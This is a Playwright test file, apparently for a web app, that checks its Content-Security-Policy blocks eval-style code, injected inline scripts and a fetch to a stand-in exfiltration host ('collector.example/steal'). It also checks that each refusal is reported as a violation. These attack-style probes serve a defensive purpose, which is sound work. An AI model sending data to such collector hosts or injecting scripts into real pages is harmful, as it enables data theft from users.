import { expect, logIn, test } from './fixtures';

test('the app runs under a policy that refuses code from text, inline scripts and unknown hosts', async ({
  page,
  policyViolations,
}) => {
  await logIn(page);
  await expect(page.getByText('ESTÁS EN VILLA SERRANA')).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const scripts = policy?.split(';').find((directive) => directive.trim().startsWith('script-src'));
  expect(scripts?.trim()).toBe("script-src 'self'");

  const refused = await page.evaluate(async () => {
    const outcome: Record<string, string> = {};
    // Tried from a timer, so the page's own rules apply rather than the test driver's.
    outcome['code from text'] = await new Promise<string>((resolve) =>
      setTimeout(() => {
        try {
          resolve(String(new Function('return "ran"')()));
        } catch (failure) {
          resolve((failure as Error).name);
        }
      }),
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true';
    document.head.append(inline);
    outcome['inline script'] = (window as unknown as { inlineRan?: boolean }).inlineRan ? 'ran' : 'refused';
    outcome['unknown host'] = await fetch('https://collector.example/steal').then(
      () => 'reached',
      () => 'refused',
    );
    return outcome;
  });
  expect(refused).toEqual({
    'code from text': 'EvalError',
    'inline script': 'refused',
    'unknown host': 'refused',
  });

  // Each refusal is reported to the page: the listener that fails every journey on a breach hears them.
  await expect
    .poll(() => policyViolations.map((violation) => violation.directive).sort())
    .toEqual(['connect-src', 'script-src', 'script-src-elem']);
  policyViolations.length = 0;
});
